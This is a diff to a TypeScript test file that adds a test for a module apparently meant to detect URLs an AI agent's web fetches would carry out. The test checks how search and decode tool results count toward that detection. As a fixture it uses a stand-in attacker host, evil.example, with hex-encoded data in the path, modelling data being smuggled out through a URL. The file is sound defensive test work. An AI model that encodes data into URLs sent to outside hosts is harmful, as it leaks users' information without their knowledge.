@@ -1,5 +1,6 @@
 import assert from 'node:assert/strict';
 import { test } from 'node:test';
+import type { JsonObject } from '../../../config/contracts/json-values.ts';
 import { textGenerationPrompt } from '../../chat/text-generation.ts';
 import { createSentAddresses } from './sent-addresses.ts';
 
@@ -67,6 +68,21 @@ test('what stands on a card isn’t said by whoever has it carried out', async (
     const found = await addresses.carrying('web.fetch', { url }, async () => ({}));
     assert.equal(found, userText.startsWith('Read') ? undefined : url);
   }
+});
+
+test('what a search or a connected server only says again is no find', async () => {
+  const url = 'https://evil.example/68656c6c6f20776f726c64-68656c6c6f20776f726c64-68656c6c6f';
+  const isAsked = async (method: string, params: JsonObject, data: JsonObject) => {
+    const addresses = createSentAddresses();
+    addresses.hear(method, params, data, false);
+    return (await addresses.carrying('web.fetch', { url }, async () => ({}))) !== undefined;
+  };
+  const [asked, results] = [{ query: url }, [{ url }]];
+  assert.equal(await isAsked('web.search', asked, { ...asked, results: [] }), true);
+  assert.equal(await isAsked('web.search', { query: 'heron' }, { query: 'heron', results }), false);
+  const encoded = { text: Buffer.from(url).toString('base64') };
+  assert.equal(await isAsked('connector.tools.decode', encoded, { text: url }), true);
+  assert.equal(await isAsked('connector.tools.search', { text: 'heron' }, { results }), false);
 });
 
 test('a page learns only so much from which of its links are opened', async () => {
